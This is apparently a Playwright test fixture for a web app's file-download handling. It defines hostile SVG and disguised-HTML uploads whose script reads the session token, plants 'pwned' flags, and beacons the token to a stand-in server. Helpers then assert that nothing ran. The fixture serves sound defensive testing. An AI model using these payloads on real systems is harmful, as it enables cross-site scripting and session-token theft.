// Hostile files for the tests of opening downloads: each runs a script, when anything lets it run,
// that reads the session token, leaves a flag in the page's storage, cookie and opener, and calls the
// stand-in back with what it read.
import type { BrowserContext, Page } from '@playwright/test';
import { expect } from '@playwright/test';
import { SEED_IDS } from '../server/seed-ids.ts';
import type { StandIn } from '../server/standin.ts';

/** The path the payloads call back on; the stand-in keeps every request it receives. */
const BEACON = '/pwned';

function script(standIn: StandIn): string {
  return [
    "var t='';",
    "try{t=localStorage.getItem('GetStorage/token');localStorage.setItem('pwned','1')}catch(e){t='none'}",
    "try{document.cookie='pwned=1;path=/'}catch(e){}",
    'try{window.opener.pwned=1}catch(e){}',
    `new Image().src='${standIn.urls.main}${BEACON}?t='+encodeURIComponent(t);`,
  ].join('');
}

export interface Payload {
  label: string;
  name: string;
  extension: string;
  type: string;
  body(standIn: StandIn): string;
}

export const PAYLOADS: Payload[] = [
  {
    label: 'an SVG with onload',
    name: 'onload.svg',
    extension: 'svg',
    type: 'image/svg+xml',
    body: (s) =>
      `<svg xmlns="http://www.w3.org/2000/svg" onload="${script(s)}"><rect width="9" height="9"/></svg>`,
  },
  {
    label: 'an SVG with a script',
    name: 'script.svg',
    extension: 'svg',
    type: 'image/svg+xml',
    body: (s) => `<svg xmlns="http://www.w3.org/2000/svg"><script>${script(s)}</script></svg>`,
  },
  {
    label: 'HTML served as text/html under a ".txt" name',
    name: 'notes.txt',
    extension: 'txt',
    type: 'text/html',
    body: (s) => `<!doctype html><html><body><p>notes</p><script>${script(s)}</script></body></html>`,
  },
];

/** Uploads a file through the rich-text editor's upload, as the demo user; gives its address. */
export async function uploadFile(
  standIn: StandIn,
  name: string,
  type: string,
  body: BlobPart,
): Promise<string> {
  const { token } = standIn.db.createSession(SEED_IDS.users.demo);
  const form = new FormData();
  form.append('file', new Blob([body], { type }), name);
  const reply = await fetch(`${standIn.urls.main}/api/v1/editor-uploads/file/${SEED_IDS.companies.ravlo}`, {
    method: 'POST',
    headers: { authorization: `JWT ${token}` },
    body: form,
  });
  expect(reply.status).toBe(200);
  return ((await reply.json()) as { link: string }).link;
}

/** Fails when a payload ran anywhere: a call back, or a flag in the app's storage, cookies or window. */
export async function expectNoPayloadRan(standIn: StandIn, context: BrowserContext, app: Page) {
  for (const p of context.pages()) await p.waitForLoadState('load').catch(() => undefined);
  expect(standIn.control.requests.filter((r) => r.path.startsWith(BEACON))).toEqual([]);
  expect(
    await app.evaluate(() => [localStorage.getItem('pwned'), (window as { pwned?: number }).pwned ?? null]),
  ).toEqual([null, null]);
  expect((await context.cookies()).map((c) => c.name)).not.toContain('pwned');
}
